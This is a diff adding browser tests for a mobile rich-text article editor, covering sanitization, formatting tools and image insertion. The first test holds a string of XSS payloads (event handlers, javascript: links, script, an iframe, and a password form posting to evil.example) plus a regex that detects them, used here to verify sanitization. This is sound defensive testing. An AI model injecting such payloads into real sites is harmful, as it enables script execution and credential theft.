@@ -1,0 +1,116 @@
+import { expect } from 'vitest'
+import { test } from './browser'
+
+const operator = JSON.stringify({
+  operateEntityNo: '800001',
+  operateEntityType: '3',
+  operatedEntityNo: '100001',
+  operatedEntityType: '8',
+})
+const editor = '/packageManager1/content/edit-article'
+
+const hostile = `<p onclick="hit=1">文字<img src="/images/blank.png" onload="hit=1"><a href="javascript:hit=1">链接</a></p>
+<script>hit=1</script><style>* { display: none }</style><iframe srcdoc="<script>parent.hit=1</script>"></iframe>
+<form action="https://evil.example"><input name="password"></form><custom-tag>留下</custom-tag>`
+const harmful = /on\w+=|javascript:|<(script|style|iframe|form|input)/
+
+test('nothing in an article runs, on its page, in the editor or after saving', async ({ openApp }) => {
+  let saved = ''
+  const phone = await openApp('/packageCustomer1/article/article-info', {
+    query: { number: '1' },
+    api: (route) => {
+      const path = new URL(route.request().url()).pathname
+      if (path.endsWith('/content/edit'))
+        saved = (route.request().postDataJSON() as { content: string }).content
+      if (!path.includes('/content/')) return route.fallback()
+      return route.fulfill({ json: { result: 1, mdata: { number: '1', categoryNo: '5', content: hostile } } })
+    },
+  })
+  const { page } = phone
+  const hit = () => page.evaluate(() => 'hit' in window)
+  await page.getByText('文字').waitFor()
+  expect(await page.locator('.rich-text').innerHTML()).not.toMatch(harmful)
+  expect(await hit()).toBe(false)
+
+  await phone.open(editor, {
+    query: { executionType: '2', number: '1' },
+    stored: { operateEntityInfo: operator },
+  })
+  await page.getByText('文字').waitFor()
+  await page.getByRole('button', { name: '保存' }).tap()
+  await expect.poll(() => saved).toContain('留下')
+  expect(saved).not.toMatch(harmful)
+  expect(await hit()).toBe(false)
+})
+
+test('an article is written with headings, lists, tables and links', async ({ openApp }) => {
+  const { page } = await openApp(editor, {
+    query: { executionType: '1' },
+    stored: { operateEntityInfo: operator },
+  })
+  const tool = (name: string) => page.getByRole('toolbar').getByRole('button', { name, exact: true }).tap()
+  const choose = (name: string) => page.locator('.van-action-sheet__item', { hasText: name }).tap()
+  const type = async (...texts: string[]) => {
+    for (const text of texts)
+      if (/^[A-Z]\w+$/.test(text)) await page.keyboard.press(text)
+      else await page.keyboard.type(text)
+  }
+  const text = page.getByRole('textbox', { name: '正文' })
+  const written = async () => (await text.innerHTML()).replace(/ style="[^"]*"/g, '')
+
+  await text.tap()
+  await type('泡茶')
+  await tool('标题')
+  await choose('大标题')
+  await expect.poll(written).toBe('<h1>泡茶</h1>')
+
+  await type('End', 'Enter', '水')
+  await tool('项目列表')
+  await type('Enter', '茶', 'Enter', 'Enter')
+  await tool('表格')
+  await page.getByRole('button', { name: '确定', exact: true }).tap()
+  await expect.poll(written).toContain('<table>')
+  await type('上', 'Enter', '下')
+  await tool('表格')
+  await choose('右侧加一列')
+  await expect.poll(written).toContain('</td><td>')
+  // Deleting at the edge of a cell leaves the cells apart.
+  await type('Backspace', '右')
+  await expect
+    .poll(written)
+    .toBe(
+      '<h1>泡茶</h1><ul><li>水</li><li>茶</li></ul>' +
+        '<table><tbody><tr><td><p>上</p><p>下</p></td><td>右</td></tr></tbody></table><p><br></p>',
+    )
+
+  await text.locator('> p').tap()
+  await tool('链接')
+  await page.getByLabel('链接地址').fill('shop.example/a?b=1&c=2')
+  await page.getByLabel('显示的文字').fill('看这里')
+  await page.getByRole('button', { name: '确定', exact: true }).tap()
+  await expect.poll(written).toContain('<a href="https://shop.example/a?b=1&amp;c=2">看这里</a>')
+})
+
+test('pictures of the library go where the cursor was', async ({ openApp }) => {
+  const { page } = await openApp(editor, {
+    query: { executionType: '1' },
+    token: 'sample-13900000000',
+    stored: { operateEntityInfo: operator },
+  })
+  const text = page.getByRole('textbox', { name: '正文' })
+  await text.tap()
+  await page.keyboard.type('前')
+  await page.keyboard.press('Enter')
+  await page.keyboard.type('后')
+  await text.getByText('前').tap()
+  await page.getByRole('toolbar').getByRole('button', { name: '图片' }).tap()
+  await page.getByText('文章配图').tap()
+  await page.getByText('一杯龙井').tap()
+  await page.getByText('龙泉窑口').tap()
+  await page.getByRole('button', { name: /确认/ }).tap()
+  const lines = () =>
+    text.evaluate((root) =>
+      [...root.children].map((line) => line.querySelector('img')?.alt ?? line.textContent),
+    )
+  await expect.poll(lines).toEqual(['前', '', '', '后'])
+})
